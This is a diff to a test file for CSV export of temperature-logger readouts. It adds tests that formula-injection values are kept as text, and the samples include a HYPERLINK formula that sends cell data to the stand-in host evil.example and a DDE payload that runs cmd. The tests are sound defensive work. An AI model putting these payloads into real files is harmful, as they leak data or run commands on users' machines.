@@ -44,6 +44,7 @@ describe('CSV of a readout', () => {
       ['Order number', 'PO "7", dock 3'],
       ['Time zone', 'Asia/Shanghai (UTC+08:00)'],
       ['Records', '5'],
+      ['SHA-256', expect.stringMatching(/^[0-9a-f]{64}$/)],
       [''],
       ['Time', 'Temperature (°C)'],
       ['2026-12-20T23:55:00+08:00', '4.0'],
@@ -68,6 +69,15 @@ describe('CSV of a readout', () => {
     ]);
   });
 
+  it('ends a run still beyond the limit at the last record with that record, not a time after the data', () => {
+    const { rows } = parse('English', { ...READOUT, templist: ',4.0,9.0,9.5', tempcount: 3 });
+    expect(rows.find((r) => r[0] === 'upper')).toEqual([
+      'upper', '2026-12-21T00:00:00+08:00', 'still beyond the limit at the last record (2026-12-21T00:05:00+08:00)', '10', '9.5',
+    ]);
+    expect(parse('中文', { ...READOUT, templist: ',9.0', tempcount: 1 }).rows.at(-2)?.[2])
+      .toBe('最后一条记录时仍超出限值（2026-12-20T23:55:00+08:00）');
+  });
+
   it('writes a mean just below zero as 0.0, as the screen shows it', () => {
     const { rows } = parse('English', { ...READOUT, templist: ',0.1,-0.1,-0.1', tempcount: 3 });
     expect(rows.find((r) => r[0] === 'Mean (°C)')).toEqual(['Mean (°C)', '0.0']);
@@ -77,9 +87,41 @@ describe('CSV of a readout', () => {
     const { rows } = parse('中文', { ...READOUT, templist: ',' });
     expect(rows.map((r) => r[0])).toEqual([
       '标签编号', '标签 ID', '启动人 uid', '开始时间', '记录间隔（分钟）', '温度下限（°C）', '温度上限（°C）', '读取时间', '时区',
-      '记录数', '', '时间', '',
+      '记录数', 'SHA-256', '', '时间', '',
     ]);
     expect(rows[9]).toEqual(['记录数', '0']);
+  });
+});
+
+describe('CSV cells a spreadsheet would run', () => {
+  // Spreadsheet programs run a cell that opens with = + - @ (or a tab or CR before one) as a formula.
+  const formula = '=HYPERLINK("http://evil.example/?x="&A1,"open")';
+  it.each([
+    ['an order number', { ...READOUT }, formula, 'Order number', `'${formula}`],
+    ['a tag name', { ...READOUT, name: '@SUM(1+1)' }, undefined, 'Tag number', "'@SUM(1+1)"],
+    ['a starter uid', { ...READOUT, set_uid: "-2+3+cmd|' /C calc'!A0" }, undefined, 'Starter uid', "'-2+3+cmd|' /C calc'!A0"],
+    ['a leading plus', { ...READOUT }, '+1+1', 'Order number', "'+1+1"],
+    ['a leading tab', { ...READOUT }, '\t=1+1', 'Order number', "'\t=1+1"],
+    ['a leading carriage return', { ...READOUT }, '\r=1+1', 'Order number', "'\r=1+1"],
+    ['plain text', { ...READOUT }, 'PO-7', 'Order number', 'PO-7'],
+  ] as [string, ReadoutRecord, string | undefined, string, string][])('%s is kept as text', (_, readout, orderNo, label, cell) => {
+    const { rows } = parse('English', readout, orderNo);
+    expect(rows.find((r) => r[0] === label)).toEqual([label, cell]);
+  });
+
+  it('keeps negative temperatures and limits as numbers', () => {
+    const frozen = { ...READOUT, templist: ',-18.5,-20.0,-15.0', tempcount: 3, limitFrom: -25, limitTo: -15 };
+    const p = createMemoryPlatform();
+    p.store.set(KEY_CHOOSE_LANG, 'English');
+    installPlatform(p);
+    zt_set_lang();
+    const text = new TextDecoder().decode(readoutCsvBytes({ readout: frozen, orderNo: '-7' }));
+    const rows = Papa.parse<unknown[]>(text, { dynamicTyping: true }).data;
+    const at = (label: string) => rows.find((r) => r[0] === label)?.[1];
+    expect([at('Lower limit (°C)'), at('Upper limit (°C)'), at('Minimum (°C)'), at('Order number')]).toEqual([-25, -15, -20, -7]);
+    const records = rows.slice(rows.findIndex((r) => r[0] === 'Time') + 1).slice(0, 3).map((r) => r[1]);
+    expect(records).toEqual([-18.5, -20, -15]);
+    expect(rows.find((r) => r[0] === 'upper')?.slice(3)).toEqual([5, -15]);
   });
 });
 
